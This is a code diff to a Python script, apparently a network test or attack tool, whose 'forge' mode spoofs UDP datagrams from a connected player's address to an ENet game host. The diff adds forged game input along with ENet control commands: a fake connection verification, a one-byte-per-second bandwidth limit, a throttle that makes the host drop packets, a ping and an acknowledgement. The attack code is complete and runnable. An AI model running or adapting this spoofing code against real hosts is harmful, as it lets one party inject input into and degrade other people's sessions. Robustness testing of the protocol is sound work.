@@ -12,7 +12,10 @@
 #   stranger.py forge DEVICE HOST PORT
 #       takes the joiner's peer number from one of its datagrams on DEVICE
 #       and sends, from the joiner's own address and port, a second of
-#       left and fire
+#       left and fire; then ENet's own commands: a new connection, its
+#       answer, a bandwidth of a byte a second, a throttle that falls at
+#       once (9 datagrams the host must drop), a ping and an acknowledgement
+#       (which change nothing)
 import os
 import random
 import socket
@@ -20,7 +23,8 @@ import struct
 import sys
 import time
 
-CONNECT, VERIFY_CONNECT, ACKNOWLEDGE_FLAG = 2, 3, 0x80
+ACKNOWLEDGE, CONNECT, VERIFY_CONNECT, ACKNOWLEDGE_FLAG = 1, 2, 3, 0x80
+PING, BANDWIDTH_LIMIT, THROTTLE_CONFIGURE = 5, 10, 11
 SEND_UNSEQUENCED, UNSEQUENCED_FLAG = 9, 0x40
 SENT_TIME = 0x8000
 
@@ -146,7 +150,21 @@ def forge(device, host, port):
         command = struct.pack(">BBHHH", SEND_UNSEQUENCED | UNSEQUENCED_FLAG, 1, 0,
                               group, len(message))
         spoofed(source, sport, host, port, header + command + message)
-    print("forged 5 from %s:%d peer %d" % (source, sport, peer_field & 0xFFF))
+    header = struct.pack(">H", peer_field & 0x3FFF)
+    enet_commands = [
+        connect_request(0x4242),
+        header + struct.pack(">BBH", VERIFY_CONNECT | ACKNOWLEDGE_FLAG, 0xFF, 90) +
+        struct.pack(">HBB", 0, 0, 0) + struct.pack(">9I", 1392, 32768, 2, 0, 0, 5000, 2, 2, 0),
+        header + struct.pack(">BBHII", BANDWIDTH_LIMIT | ACKNOWLEDGE_FLAG, 0xFF, 91, 1, 1),
+        header + struct.pack(">BBHIII", THROTTLE_CONFIGURE | ACKNOWLEDGE_FLAG, 0xFF, 92,
+                             1, 0, 32),
+        header + struct.pack(">BBH", PING | ACKNOWLEDGE_FLAG, 0xFF, 93),
+        header + struct.pack(">BBHHH", ACKNOWLEDGE, 0xFF, 0, 1, 0),
+    ]
+    for datagram in enet_commands:
+        spoofed(source, sport, host, port, datagram)
+    print("forged %d from %s:%d peer %d" % (5 + len(enet_commands), source, sport,
+                                            peer_field & 0xFFF))
     return 0
 
 
